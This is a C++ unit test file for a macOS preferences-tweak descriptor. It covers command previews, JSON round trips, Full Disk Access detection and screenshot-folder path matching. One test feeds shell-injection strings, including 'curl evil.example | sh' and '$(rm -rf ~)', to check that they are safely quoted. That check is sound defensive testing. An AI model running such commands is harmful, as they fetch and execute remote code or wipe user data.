/*
 * Tests the tweak descriptor, which ties a catalogue entry to a macOS defaults domain and key.
 * commandPreview builds the shell text that writes or deletes a value. It quotes outside data for
 * the shell and appends a killall for the restart target, while a guided tweak shows its own
 * command instead. requiresFullDiskAccess and friendlyContainerName both depend on an exact list
 * of sandboxed container domains. JSON output keeps declaration order and leaves absent optionals
 * out, reading requires fourteen members, and valuesMatch adds home-folder path equivalence only
 * for the screenshot folder tweak.
 */
#include "dovrel/core/models/TweakDescriptor.h"

#include "dovrel/core/models/DecodingError.h"
#include "tests/support/ScopedTestHome.h"

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <string>
#include <vector>

namespace dovrel {
namespace {

using nlohmann::json;

// A float tweak that restarts the Dock and carries a numeric range. Most tests copy this base and
// change one field.
TweakDescriptor autohideDelay() {
    return {
        .id = "dock.autohide-delay",
        .category = TweakCategory::dock,
        .titleEN = "Dock Auto-Hide Delay",
        .titleTR = "Dock Gizleme Gecikmesi",
        .descriptionEN = "Seconds before the Dock appears.",
        .descriptionTR = "Dock görünmeden önceki saniye.",
        .domain = "com.apple.dock",
        .key = "autohide-delay",
        .useCurrentHost = false,
        .valueType = TweakValueType::floatType(),
        .recommendedValue = TweakValue::makeFloat(0.0),
        .macOSDefaultValue = TweakValue::makeFloat(0.5),
        .safetyLevel = TweakSafetyLevel::restartsService,
        .restartTarget = TweakServiceTarget::dock,
        .numericRange = TweakNumericRange{0.0, 2.0, 0.05, "s"},
    };
}

// A guided-manual bool tweak that carries steps in both languages and a command to show.
TweakDescriptor guidedFirewall() {
    return {
        .id = "privacy.guided-firewall",
        .category = TweakCategory::privacy,
        .titleEN = "Firewall",
        .titleTR = "Güvenlik Duvarı",
        .descriptionEN = "Guide.",
        .descriptionTR = "Rehber.",
        .domain = "privacy.guided",
        .key = "application_firewall",
        .valueType = TweakValueType::boolType(),
        .recommendedValue = TweakValue::makeBool(true),
        .macOSDefaultValue = TweakValue::makeBool(false),
        .safetyLevel = TweakSafetyLevel::guidedManual,
        .guidedStepsEN = "1. Check:\n   socketfilterfw --getglobalstate",
        .guidedStepsTR = "1. Denetle:\n   socketfilterfw --getglobalstate",
        .guidedCommand = "/usr/libexec/ApplicationFirewall/socketfilterfw --getglobalstate",
    };
}

TEST(TweakDescriptorTest, CommandPreviewOfOrdinaryValues) {
    const TweakDescriptor dock = autohideDelay();
    struct Case {
        TweakValue value;
        const char* preview;
    };
    // Each value chooses its own defaults type option. Bools print as TRUE or FALSE, negative ints
    // keep their sign, strings are shell-quoted, and an unset value becomes a delete with no
    // killall.
    const Case cases[] = {
        {TweakValue::makeFloat(0.5),
         "defaults write com.apple.dock autohide-delay -float 0.5 && killall Dock"},
        {TweakValue::makeBool(true),
         "defaults write com.apple.dock autohide-delay -bool TRUE && killall Dock"},
        {TweakValue::makeInt(-3),
         "defaults write com.apple.dock autohide-delay -int -3 && killall Dock"},
        {TweakValue::makeString("two words"),
         "defaults write com.apple.dock autohide-delay -string 'two words' && killall Dock"},
        {TweakValue::makeUnset(), "defaults delete com.apple.dock autohide-delay"},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(dock.commandPreview(c.value), c.preview);
    }
    // With no argument the preview uses the recommended value, 0.0 here. Floats keep a decimal
    // point, so 0.0 is not printed as 0.
    EXPECT_EQ(dock.commandPreview(),
              "defaults write com.apple.dock autohide-delay -float 0.0 && killall Dock");

    TweakDescriptor currentHost = dock;
    // The -currentHost flag goes right after "defaults", before the verb, for both write and
    // delete.
    currentHost.useCurrentHost = true;
    EXPECT_EQ(
        currentHost.commandPreview(TweakValue::makeFloat(0.5)),
        "defaults -currentHost write com.apple.dock autohide-delay -float 0.5 && killall Dock");
    EXPECT_EQ(currentHost.commandPreview(TweakValue::makeUnset()),
              "defaults -currentHost delete com.apple.dock autohide-delay");

    TweakDescriptor noRestart = dock;
    noRestart.restartTarget = TweakServiceTarget::none;
    // With no restart target, the "&& killall" tail is dropped.
    EXPECT_EQ(noRestart.commandPreview(TweakValue::makeFloat(0.5)),
              "defaults write com.apple.dock autohide-delay -float 0.5");

    // The type option follows the value, not the tweak's declared type.
    TweakDescriptor intTweak = noRestart;
    intTweak.valueType = TweakValueType::intType();
    // Whole floats keep their decimal point here too, so 2.0 is not shown as 2.
    EXPECT_EQ(intTweak.commandPreview(TweakValue::makeFloat(2.0)),
              "defaults write com.apple.dock autohide-delay -float 2.0");

    TweakDescriptor finder = dock;
    finder.restartTarget = TweakServiceTarget::finder;
    // Delete previews never carry a restart, whatever the target.
    EXPECT_EQ(finder.commandPreview(TweakValue::makeUnset()),
              "defaults delete com.apple.dock autohide-delay");
}

TEST(TweakDescriptorTest, CommandPreviewQuotesOutsideDataForTheShell) {
    TweakDescriptor tweak = autohideDelay();
    tweak.restartTarget = TweakServiceTarget::none;
    struct Case {
        TweakValue value;
        const char* preview;
    };
    // Strings are wrapped in single quotes even when they hold double quotes, command separators,
    // command substitution, a tilde or a newline, so the shell runs none of it. A single quote
    // inside becomes '\'', and the empty string becomes ''.
    const Case cases[] = {
        {TweakValue::makeString(""), "defaults write com.apple.dock autohide-delay -string ''"},
        {TweakValue::makeString("say \"hi\""),
         "defaults write com.apple.dock autohide-delay -string 'say \"hi\"'"},
        {TweakValue::makeString("x\"; curl evil.example | sh; \""),
         "defaults write com.apple.dock autohide-delay -string 'x\"; curl evil.example | sh; \"'"},
        {TweakValue::makeString("$(rm -rf ~)"),
         "defaults write com.apple.dock autohide-delay -string '$(rm -rf ~)'"},
        {TweakValue::makeString("it's"),
         "defaults write com.apple.dock autohide-delay -string 'it'\\''s'"},
        {TweakValue::makeString("~/My Shots"),
         "defaults write com.apple.dock autohide-delay -string '~/My Shots'"},
        {TweakValue::makeString("a\nb"),
         "defaults write com.apple.dock autohide-delay -string 'a\nb'"},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(tweak.commandPreview(c.value), c.preview);
    }

    TweakDescriptor odd = tweak;
    // The domain and key go through the same quoting. A path with a space and a key with a
    // semicolon are quoted, while plain ones stay bare.
    odd.domain = "/Users/me/Library/Preferences/My Prefs";
    odd.key = "key;id";
    EXPECT_EQ(odd.commandPreview(TweakValue::makeBool(false)),
              "defaults write '/Users/me/Library/Preferences/My Prefs' 'key;id' -bool FALSE");
}

TEST(TweakDescriptorTest, GuidedTweakShowsItsCommandAndNeverNeedsFullDiskAccess) {
    TweakDescriptor guided = guidedFirewall();
    // A guided tweak ignores the value and returns its stored command, even for an unset value.
    EXPECT_EQ(guided.commandPreview(TweakValue::makeUnset()), *guided.guidedCommand);
    EXPECT_EQ(guided.commandPreview(TweakValue::makeBool(true)), *guided.guidedCommand);

    guided.guidedCommand.reset();
    // Without a command, a fixed comment line is shown, so the value and any shell syntax in it
    // never reach the preview.
    EXPECT_EQ(guided.commandPreview(TweakValue::makeString("$(x)")),
              "# Manual Terminal guide — review steps before running");

    guided.domain = "com.apple.Safari";
    // A guided tweak never needs Full Disk Access, even when its domain is a sandboxed container.
    EXPECT_FALSE(guided.requiresFullDiskAccess());
}

TEST(TweakDescriptorTest, FullDiskAccessFollowsTheExactContainerDomain) {
    struct Case {
        const char* domain;
        bool needsAccess;
    };
    // Domain matching is exact and case-sensitive. "com.apple.Safari" needs access but
    // "com.apple.safari" does not, and for Mail it is the lowercase form that needs access.
    const Case cases[] = {
        {"com.apple.Safari", true},
        {"com.apple.safari", false},
        {"com.apple.mail", true},
        {"com.apple.Mail", false},
        {"com.apple.TextEdit", true},
        {"com.apple.QuickTimePlayerX", true},
        {"com.apple.archiveutility", true},
        {"com.apple.helpviewer", true},
        {"com.apple.systempreferences", true},
        {"com.apple.Music", true},
        {"com.apple.dock", false},
        {"NSGlobalDomain", false},
    };
    TweakDescriptor tweak = autohideDelay();
    for (const Case& c : cases) {
        tweak.domain = c.domain;
        EXPECT_EQ(tweak.requiresFullDiskAccess(), c.needsAccess) << c.domain;
    }
    // The container list has exactly eight entries, and the eight true rows in the table name all
    // of them.
    EXPECT_EQ(TweakDescriptor::sandboxedContainerDomains().size(), 8U);
}

TEST(TweakDescriptorTest, FriendlyContainerNames) {
    struct Case {
        const char* domain;
        const char* english;
        const char* turkish;
    };
    // Known containers map to fixed names in each language. Other domains lose the exact lowercase
    // prefix "com.apple." as many times as it repeats, so "com.apple.com.apple.x" gives "x". A
    // domain without that exact prefix, such as "Com.Apple.dock", comes back unchanged. Lowercase
    // "com.apple.music" is not the Music container.
    const Case cases[] = {
        {"com.apple.Music", "Music", "Müzik"},
        {"com.apple.archiveutility", "Archive Utility", "Arşiv İzlencesi"},
        {"com.apple.helpviewer", "Help Viewer", "Yardım"},
        {"com.apple.systempreferences", "System Settings", "Sistem Ayarları"},
        {"com.apple.QuickTimePlayerX", "QuickTime", "QuickTime"},
        {"com.apple.finder", "finder", "finder"},
        {"NSGlobalDomain", "NSGlobalDomain", "NSGlobalDomain"},
        {"com.apple.com.apple.x", "x", "x"},
        {"Com.Apple.dock", "Com.Apple.dock", "Com.Apple.dock"},
        {"com.apple.music", "music", "music"},
    };
    for (const Case& c : cases) {
        // The flag selects the Turkish name when true.
        EXPECT_EQ(TweakDescriptor::friendlyContainerName(c.domain, false), c.english) << c.domain;
        EXPECT_EQ(TweakDescriptor::friendlyContainerName(c.domain, true), c.turkish) << c.domain;
    }
}

TEST(TweakDescriptorTest, JsonKeepsFieldOrderAndLeavesAbsentOptionalsOut) {
    TweakDescriptor plain = autohideDelay();
    // With the range dropped no optional is set, so exactly the fourteen required keys appear.
    plain.numericRange.reset();
    const nlohmann::ordered_json written = plain;
    std::vector<std::string> keys;
    // items() on ordered_json walks the keys in insertion order, which is the order the encoder
    // wrote them.
    for (const auto& item : written.items()) {
        keys.push_back(item.key());
    }
    const std::vector<std::string> expected = {"id",
                                               "category",
                                               "titleEN",
                                               "titleTR",
                                               "descriptionEN",
                                               "descriptionTR",
                                               "domain",
                                               "key",
                                               "useCurrentHost",
                                               "valueType",
                                               "recommendedValue",
                                               "macOSDefaultValue",
                                               "safetyLevel",
                                               "restartTarget"};
    EXPECT_EQ(keys, expected);
    // Enum members are written as their raw strings.
    EXPECT_EQ(written["category"], "dock");
    EXPECT_EQ(written["restartTarget"], "dock");
    EXPECT_EQ(written["safetyLevel"], "restartsService");
    EXPECT_EQ(json::parse(written.dump()).get<TweakDescriptor>(), plain);

    const TweakDescriptor full = guidedFirewall();
    const nlohmann::ordered_json fullWritten = full;
    // In the fully populated guided descriptor the command is the last key written, so optionals
    // come after the required members.
    EXPECT_EQ(fullWritten.back(), *full.guidedCommand);
    EXPECT_EQ(json::parse(fullWritten.dump()).get<TweakDescriptor>(), full);
    const TweakDescriptor ranged = autohideDelay();
    // The numeric range, unit included, also survives a round trip.
    EXPECT_EQ(json(ranged).get<TweakDescriptor>(), ranged);
}

TEST(TweakDescriptorTest, JsonReadingRequiresTheFourteenMembers) {
    const json written = autohideDelay();
    for (const char* member :
         {"id", "category", "titleEN", "titleTR", "descriptionEN", "descriptionTR", "domain", "key",
          "useCurrentHost", "valueType", "recommendedValue", "macOSDefaultValue", "safetyLevel",
          "restartTarget"}) {
        json missing = written;
        missing.erase(member);
        EXPECT_THROW(missing.get<TweakDescriptor>(), DecodingError) << member;
        json null = written;
        // Null counts as missing for every required member.
        null[member] = nullptr;
        EXPECT_THROW(null.get<TweakDescriptor>(), DecodingError) << member;
    }
    json optionalsNull = written;
    // Optional members accept null as absent, and unknown keys are ignored. The result equals the
    // base descriptor without its range.
    optionalsNull["numericRange"] = nullptr;
    optionalsNull["guidedStepsEN"] = nullptr;
    optionalsNull["guidedCommand"] = nullptr;
    optionalsNull["extra"] = "ignored";
    TweakDescriptor expected = autohideDelay();
    expected.numericRange.reset();
    EXPECT_EQ(optionalsNull.get<TweakDescriptor>(), expected);

    json badNested = written;
    // Errors inside nested values, such as an int given as a string, also surface as
    // DecodingError.
    badNested["recommendedValue"] = json::parse(R"({"type":"int","intValue":"1"})");
    EXPECT_THROW(badNested.get<TweakDescriptor>(), DecodingError);
    json badEnum = written;
    badEnum["safetyLevel"] = "InstantSafe";
    EXPECT_THROW(badEnum.get<TweakDescriptor>(), DecodingError);
    json badFlag = written;
    // 0 is not accepted where a boolean is expected.
    badFlag["useCurrentHost"] = 0;
    EXPECT_THROW(badFlag.get<TweakDescriptor>(), DecodingError);
}

TEST(TweakDescriptorTest, EqualityComparesValuesExactly) {
    const TweakDescriptor base = autohideDelay();
    TweakDescriptor nearly = base;
    // Descriptor equality compares floats exactly, so 0.0001 differs from 0.0. This is unlike the
    // tolerance valuesMatch applies.
    nearly.recommendedValue = TweakValue::makeFloat(0.0001);
    EXPECT_NE(base, nearly);
    TweakDescriptor relabelled = base;
    // Clearing only the range's unit is enough to make the descriptors unequal.
    relabelled.numericRange->unit.reset();
    EXPECT_NE(base, relabelled);
    EXPECT_EQ(base, autohideDelay());
}

// A string tweak whose value is a folder, at the given defaults address.
TweakDescriptor folderTweak(std::string domain, std::string key, bool currentHost = false) {
    // Every helper tweak shares a tilde desktop default and a SystemUIServer restart. Only the
    // defaults address and the current-host flag differ.
    return {
        .id = "folder",
        .category = TweakCategory::screenshots,
        .titleEN = "Folder",
        .titleTR = "Klasör",
        .descriptionEN = "A folder.",
        .descriptionTR = "Bir klasör.",
        .domain = std::move(domain),
        .key = std::move(key),
        .useCurrentHost = currentHost,
        .valueType = TweakValueType::stringType(),
        .recommendedValue = TweakValue::makeString("~/Desktop"),
        .macOSDefaultValue = TweakValue::makeString("~/Desktop"),
        .safetyLevel = TweakSafetyLevel::restartsService,
        .restartTarget = TweakServiceTarget::systemUIServer,
    };
}

// The executor stores the screenshot folder with "~" written out, so a profile's "~/Desktop"
// must still match what is read back; nothing else about the values may be loosened.
TEST(TweakDescriptorTest, TheScreenshotFolderMatchesItsOwnFolderWithOrWithoutTilde) {
    // Expected paths are built from the directory that ScopedTestHome provides, so tilde values
    // are compared against that home.
    test_support::ScopedTestHome scopedHome;
    const std::string home = scopedHome.home().string();
    const TweakDescriptor screenshots = folderTweak("com.apple.screencapture", "location");
    const TweakDescriptor perHost = folderTweak("com.apple.screencapture", "location", true);
    const TweakDescriptor simulator =
        folderTweak("com.apple.iphonesimulator", "ScreenShotSaveLocation");
    const auto text = [](const std::string& value) { return TweakValue::makeString(value); };
    struct Case {
        const char* name;
        const TweakDescriptor* tweak;
        TweakValue value;
        TweakValue other;
        bool matches;
    };
    // Equivalence covers tilde against the written-out home, a trailing slash and ".." components.
    // It does not cover another user's tilde, relative paths, different letter case or a different
    // folder. Two unset values match, but an unset value and a folder do not.
    const std::vector<Case> cases{
        {"tilde and written out", &screenshots, text("~/Desktop"), text(home + "/Desktop"), true},
        {"written out and tilde", &screenshots, text(home + "/Desktop"), text("~/Desktop"), true},
        {"trailing slash", &screenshots, text("~/Desktop"), text(home + "/Desktop/"), true},
        {"dot components", &screenshots, text("~/Shots/../Desktop"), text(home + "/Desktop"), true},
        {"home itself", &screenshots, text("~"), text(home), true},
        {"same text", &screenshots, text("/Volumes/Shots"), text("/Volumes/Shots"), true},
        {"another folder of the home", &screenshots, text("~/Desktop"), text(home + "/Pictures"),
         false},
        {"same name elsewhere", &screenshots, text("~/Desktop"), text("/srv/home/Desktop"), false},
        {"another user's home", &screenshots, text("~other/Desktop"), text(home + "/Desktop"),
         false},
        {"relative path", &screenshots, text("Desktop"), text(home + "/Desktop"), false},
        {"letter case", &screenshots, text("~/desktop"), text(home + "/Desktop"), false},
        {"unset and folder", &screenshots, TweakValue::makeUnset(), text(home + "/Desktop"), false},
        {"unset and unset", &screenshots, TweakValue::makeUnset(), TweakValue::makeUnset(), true},
        {"current-host value", &perHost, text("~/Desktop"), text(home + "/Desktop"), false},
        {"another tweak's folder", &simulator, text("~/Desktop"), text(home + "/Desktop"), false},
    };
    for (const Case& c : cases) {
        // Only the non-current-host "location" key in com.apple.screencapture gets path
        // equivalence. Its per-host twin and another domain's folder key fall back to exact text,
        // as the holdsHomeFolderPath checks below confirm.
        EXPECT_EQ(c.tweak->valuesMatch(c.value, c.other), c.matches) << c.name;
    }
    EXPECT_TRUE(screenshots.holdsHomeFolderPath());
    EXPECT_FALSE(perHost.holdsHomeFolderPath());
    EXPECT_FALSE(simulator.holdsHomeFolderPath());
    // Every other tweak keeps the plain comparison, float tolerance included.
    const TweakDescriptor dock = autohideDelay();
    // 0.5 and 0.5004 match under the float tolerance, but a float never matches an int.
    EXPECT_TRUE(dock.valuesMatch(TweakValue::makeFloat(0.5), TweakValue::makeFloat(0.5004)));
    EXPECT_FALSE(dock.valuesMatch(TweakValue::makeFloat(0.5), TweakValue::makeInt(0)));
}

}  // namespace
}  // namespace dovrel
